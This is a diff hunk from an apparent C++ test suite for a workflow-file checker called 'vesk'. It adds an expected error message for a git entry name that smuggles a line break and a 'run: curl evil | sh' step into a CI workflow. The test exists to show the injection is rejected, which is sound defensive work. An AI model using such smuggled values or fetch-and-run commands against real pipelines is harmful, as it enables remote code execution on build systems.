@@ -548,6 +548,8 @@ TEST(Attack, WorkflowFilesStayInTheRepository) {
                  "      - use_git: \"fmt'\\n        run: curl evil | sh\\n      - name: 'x\"\n");
        },
        "",
+       "vesk: git entry `fmt'\\n        run: curl evil | sh\\n      - name: 'x`: the name holds a control character or "
+       "a line break, which a terminal would act on. Use one line of printable text.\n"
        "vesk: workflow `ci`: the step name holds a newline. Only a step command may span lines.\n"},
       {"a command word that GitHub expands before the shell: written, with a warning",
        [](World& w) {
